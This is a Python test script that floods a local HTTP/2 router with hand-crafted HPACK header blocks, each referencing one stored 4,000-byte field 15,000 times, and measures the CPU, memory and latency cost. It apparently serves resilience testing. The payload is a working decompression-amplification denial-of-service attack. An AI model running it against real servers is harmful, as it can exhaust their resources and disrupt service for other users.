#!/usr/bin/python3
"""Sends HTTP/2 header blocks that refer to one stored 4,000-byte field 15,000 times
(hand-built frames and HPACK bytes) and reports the router's CPU and memory cost, and the
latency another HTTP/1.1 client sees meanwhile.

usage: h2_header_flood.py PORT ROUTER_PID [BLOCKS_PER_CONNECTION [CONNECTIONS [quiet]]]
("quiet": no other client, so that the CPU figure is the blocks' alone)"""
import glob, socket, struct, sys, threading, time

PORT = int(sys.argv[1]); PID = int(sys.argv[2])
ROUNDS = int(sys.argv[3]) if len(sys.argv) > 3 else 20
CONNS = int(sys.argv[4]) if len(sys.argv) > 4 else 4

def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload

def block():
    b = bytearray(b"\x82\x86")                     # :method GET, :scheme http
    b += b"\x04\x07/health"                        # :path, literal without indexing
    b += b"\x01\x09127.0.0.1"                      # :authority
    b += b"\x40\x05x-big\x7f\xa1\x1e" + b"a" * 4000  # stored in the dynamic table (index 62)
    b += b"\xbe" * 15000                           # ... and referred to 15,000 times
    return bytes(b)

def headers_frames(stream):
    data = block(); first, rest = data[:16384], data[16384:]
    out = frame(1, 0x1, stream, first)             # HEADERS, END_STREAM
    while rest:
        piece, rest = rest[:16384], rest[16384:]
        out += frame(9, 0x4 if not rest else 0, stream, piece)  # CONTINUATION
    return out

def read_frame(s, buf):
    while len(buf) < 9 or len(buf) < 9 + int.from_bytes(buf[:3], "big"):
        chunk = s.recv(65536)
        if not chunk: raise EOFError
        buf += chunk
    n = int.from_bytes(buf[:3], "big")
    f = (buf[3], buf[4], int.from_bytes(buf[5:9], "big") & 0x7fffffff, bytes(buf[9:9 + n]))
    del buf[:9 + n]
    return f

def cpu_ns():
    return sum(int(open(p).read().split()[0]) for p in glob.glob(f"/proc/{PID}/task/*/schedstat"))

def status_kib(key):
    for line in open(f"/proc/{PID}/status"):
        if line.startswith(key + ":"): return int(line.split()[1])

def flood(results):
    s = socket.create_connection(("127.0.0.1", PORT)); buf = bytearray()
    s.sendall(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0, b""))
    settings = None
    while settings is None:
        kind, flags, stream, payload = read_frame(s, buf)
        if kind == 4 and not flags & 1:
            settings = {struct.unpack(">H", payload[i:i+2])[0]: struct.unpack(">I", payload[i+2:i+6])[0]
                        for i in range(0, len(payload), 6)}
    s.sendall(frame(4, 1, 0, b""))
    results.setdefault("settings", settings)
    for r in range(ROUNDS):
        sid = 2 * r + 1
        s.sendall(headers_frames(sid))
        while True:
            kind, flags, stream, payload = read_frame(s, buf)
            if kind == 1 and stream == sid:
                results.setdefault("statuses", []).append("431" if b"431" in payload else payload[:8].hex())
            if kind == 3 and stream == sid:
                results.setdefault("statuses", []).append(f"RST_STREAM({int.from_bytes(payload[:4], 'big')})")
            if stream == sid and (kind == 3 or (kind in (0, 1) and flags & 1)):
                break
    s.close()

def health_latency(stop, out):
    s = socket.create_connection(("127.0.0.1", PORT))
    while not stop.is_set():
        t = time.perf_counter()
        s.sendall(b"GET /health HTTP/1.1\r\nhost: t\r\n\r\n")
        got = b""
        while b"\r\n\r\n" not in got: got += s.recv(65536)
        head, body = got.split(b"\r\n\r\n", 1)
        n = int([l.split(b":")[1] for l in head.split(b"\r\n") if l.lower().startswith(b"content-length")][0])
        while len(body) < n: body += s.recv(65536)
        out.append(time.perf_counter() - t)
    s.close()

baseline = []; stop = threading.Event()
t = threading.Thread(target=health_latency, args=(stop, baseline)); t.start(); time.sleep(0.5); stop.set(); t.join()
rss0, hwm0, cpu0 = status_kib("VmRSS"), status_kib("VmHWM"), cpu_ns()
during = []; stop = threading.Event(); results = {}
t = threading.Thread(target=health_latency, args=(stop, during))
QUIET = len(sys.argv) > 5
if not QUIET: t.start()
w0 = time.perf_counter()
floods = [threading.Thread(target=flood, args=(results,)) for _ in range(CONNS)]
for f in floods: f.start()
for f in floods: f.join()
wall = time.perf_counter() - w0
stop.set()
if not QUIET: t.join()
cpu1, rss1, hwm1 = cpu_ns(), status_kib("VmRSS"), status_kib("VmHWM")
n = ROUNDS * CONNS
print(f"settings advertised: {results['settings']}")
print(f"{n} amplified blocks ({len(headers_frames(1))} bytes on the wire each, 60 MB decoded) "
      f"on {CONNS} connections in {wall*1000:.1f} ms; answers: {sorted(set(results['statuses']))} x{len(results['statuses'])}")
print(f"router CPU: {(cpu1-cpu0)/1e6:.2f} ms in all, {(cpu1-cpu0)/1e6/n:.3f} ms per block "
      f"(including the /health requests meanwhile: {len(during)})")
print(f"router RSS: {rss0} -> {rss1} KiB (+{rss1-rss0} KiB); peak (VmHWM) {hwm0} -> {hwm1} KiB (+{hwm1-hwm0} KiB)")
def pct(v, q): v = sorted(v); return v[min(len(v)-1, int(q*len(v)))]*1000
if not QUIET: print(f"/health on another connection: before {len(baseline)} requests median {pct(baseline,.5):.3f} ms max {max(baseline)*1000:.3f} ms; "
      f"during {len(during)} requests median {pct(during,.5):.3f} ms max {max(during)*1000:.3f} ms")
